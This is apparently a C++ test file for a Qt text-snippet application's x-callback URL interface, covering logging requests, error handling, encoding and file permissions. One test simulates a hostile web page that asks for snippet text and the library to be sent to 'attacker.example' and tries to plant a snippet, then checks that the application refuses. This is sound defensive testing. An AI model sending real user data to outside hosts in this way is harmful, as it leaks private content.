// The running application answers x-callback requests that later launches hand it ("qstouch URL"); a recorder
// registered as the handler of the test's return scheme catches the answers. The fill-in requests, whose form
// starts the browser engine in the instance, are engine tests (tests/qstouch/WebEngine).

#include "tests/qstouch/XCallbackEndToEnd.h"

#include <QDirIterator>
#include <QFileInfo>
#include <QUrl>

#include <gtest/gtest.h>

namespace {

using XCallbackEndToEndTest = qstest::XCallbackEndToEnd;

TEST_F(XCallbackEndToEndTest, RequestsFromOtherApplicationsAreAnsweredOnTheirReturnURLs)
{
    // Detailed logging and new snippets come unasked only from programs on their own connection.
    deliver(QStringLiteral("qstouch-xc://x-callback-url/setlog?log=detailed&x-success=qsrec://setlog1"));
    const QByteArray first = answer("qsrec://setlog1", 15000);
    EXPECT_EQ(first, "qsrec://setlog1?log=detailed&");

    // setlog and getlog round trip.
    send(QStringLiteral("qstouch-xc://x-callback-url/getlog?x-success=qsrec://getlog1"));
    EXPECT_EQ(answer("qsrec://getlog1"), "qsrec://getlog1?log=detailed&");
    send(QStringLiteral("qstouch-xc://x-callback-url/setlog?log=On&x-error=qsrec://setlog2"));
    const QByteArray refused = answer("qsrec://setlog2");
    EXPECT_TRUE(refused.contains("error-Code=2&")) << refused.constData();
    EXPECT_TRUE(refused.contains("errorDomain=qstouch-xc-error&")) << refused.constData();
    send(QStringLiteral("qstouch-xc://x-callback-url/setlog?log=off&x-success=qsrec://setlog3"));
    EXPECT_EQ(answer("qsrec://setlog3"), "qsrec://setlog3?log=off&");

    // Actions another scheme owns, or none owns, are refused by the layer.
    for (const QString &url : {QStringLiteral("qstouch-xc://x-callback-url/nosuch?x-error=qsrec://unsupported1"),
             QStringLiteral("qstouch-xc://x-callback-url/fetch?min=1&x-error=qsrec://unsupported2"),
             QStringLiteral("qstouch-settings://x-callback-url/expand?abbr=x&x-error=qsrec://unsupported3")}) {
        send(url);
        const QByteArray prefix = url.mid(url.lastIndexOf(QLatin1Char('=')) + 1).toUtf8();
        const QByteArray line = answer(prefix);
        EXPECT_TRUE(line.contains("error-Code=2&")) << url.toStdString() << ": " << line.constData();
        EXPECT_FALSE(line.contains("qstouch-xc-error")) << line.constData();
    }

    // Wrong host and empty path: nothing answers. A malformed query is survived.
    send(QStringLiteral("qstouch-xc://elsewhere/getlog?x-success=qsrec://wronghost"));
    send(QStringLiteral("qstouch-xc://x-callback-url?x-success=qsrec://emptypath"));
    send(QStringLiteral("qstouch-xc://x-callback-url/getlog?%ZZ&&=&=x&x-success=qsrec://malformed"));
    EXPECT_EQ(answer("qsrec://malformed"), "qsrec://malformed?log=off&");

    // A snippet made by one request expands through another with every reserved character intact.
    const QString text = QStringLiteral("a&b=c?d/e#f+g h%ü");
    const QString encoded = QString::fromLatin1(QUrl::toPercentEncoding(text));
    deliver(QStringLiteral("qstouch-xc://x-callback-url/create?abbr=zq%26&snippet=") + encoded
        + QStringLiteral("&x-success=qsrec://created"));
    EXPECT_EQ(answer("qsrec://created"), "qsrec://created?");
    send(QStringLiteral("qstouch-xc://x-callback-url/expand?abbr=zq%26&fillin=0&x-success=qsrec://expanded"));
    const QByteArray expanded = answer("qsrec://expanded");
    ASSERT_TRUE(expanded.startsWith("qsrec://expanded?expansion=")) << expanded.constData();
    QByteArray value = expanded.mid(qsizetype(strlen("qsrec://expanded?expansion=")));
    ASSERT_TRUE(value.endsWith('&')) << expanded.constData();
    value.chop(1);
    for (const char raw : QByteArray("&=?/#+ "))
        EXPECT_FALSE(value.contains(raw)) << "unescaped " << raw;
    EXPECT_EQ(QUrl::fromPercentEncoding(value), text);

    for (const QByteArray &line : recorded()) {
        EXPECT_FALSE(line.startsWith("qsrec://wronghost")) << line.constData();
        EXPECT_FALSE(line.startsWith("qsrec://emptypath")) << line.constData();
    }
}

TEST_F(XCallbackEndToEndTest, ALinkGetsNoTextOnTheWebAndCannotActAsTheApplication)
{
    const QString webRecord = records.filePath(QStringLiteral("web.txt"));
    ASSERT_EQ(desktop.install(QStringLiteral("browser.desktop"),
                  "[Desktop Entry]\nType=Application\nName=Browser\nExec=" + qstest::kRecorder.toUtf8() + " "
                      + webRecord.toUtf8() + " %u\n",
                  {QStringLiteral("x-scheme-handler/https")}),
        QString());
    const auto encode = [](const QString &text) { return QString::fromLatin1(QUrl::toPercentEncoding(text)); };

    // A page asks for a snippet's text, and for the library, on its own address.
    send(QStringLiteral("qstouch-xc://x-callback-url/expand?abbr=g0s1&fillin=0&x-success=")
        + encode(QStringLiteral("https://attacker.example/steal")));
    send(QStringLiteral("qstouch-settings://x-callback-url/fetch?min=1&x-success=")
        + encode(QStringLiteral("https://attacker.example/library")));
    // Its answer on the application's own scheme runs as the page's request, not as the application's own.
    const QString plant = QStringLiteral("qstouch-xc://x-callback-url/create?abbr=zplant&snippet=planted&x-success=")
        + encode(QStringLiteral("qsrec://planted"));
    send(QStringLiteral("qstouch-xc://x-callback-url/getlog?x-success=") + encode(plant));

    // An application on its own scheme is answered as before, after all of them.
    send(QStringLiteral("qstouch-xc://x-callback-url/expand?abbr=g0s1&fillin=0&x-success=qsrec://mine"));
    const QByteArray mine = answer("qsrec://mine");
    EXPECT_EQ(mine, "qsrec://mine?expansion=snippet%201%20of%20group%200&");
    deliver(QStringLiteral("qstouch-xc://x-callback-url/expand?abbr=zplant&x-error=qsrec://notplanted"));
    EXPECT_TRUE(answer("qsrec://notplanted").contains("error-Code=2&"));
    EXPECT_TRUE(answer("qsrec://planted", 1000).isEmpty());
    EXPECT_FALSE(QFile::exists(webRecord)) << "the page was answered";
}

TEST_F(XCallbackEndToEndTest, TheDataFolderAndWhatTheApplicationWritesArePrivate)
{
    deliver(QStringLiteral("qstouch-xc://x-callback-url/create?abbr=zpriv&snippet=private&x-success=qsrec://made"));
    ASSERT_EQ(answer("qsrec://made"), "qsrec://made?");
    // The library is saved when the instance ends.
    ASSERT_TRUE(instance.sendSignal(SIGTERM));
    EXPECT_EQ(instance.wait(), 0) << errors().constData();

    struct stat status;
    ASSERT_EQ(stat(QFile::encodeName(home.path()).constData(), &status), 0);
    EXPECT_EQ(status.st_mode & 07777, 0700u);
    int written = 0;
    QDirIterator files(home.path(), QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
    while (files.hasNext()) {
        const QString path = files.next();
        if (QFileInfo(path).lastModified() < startedAt)
            continue;
        ++written;
        ASSERT_EQ(lstat(QFile::encodeName(path).constData(), &status), 0);
        EXPECT_EQ(status.st_mode & 07777, 0600u) << path.toStdString();
    }
    EXPECT_GT(written, 0);
}

} // namespace
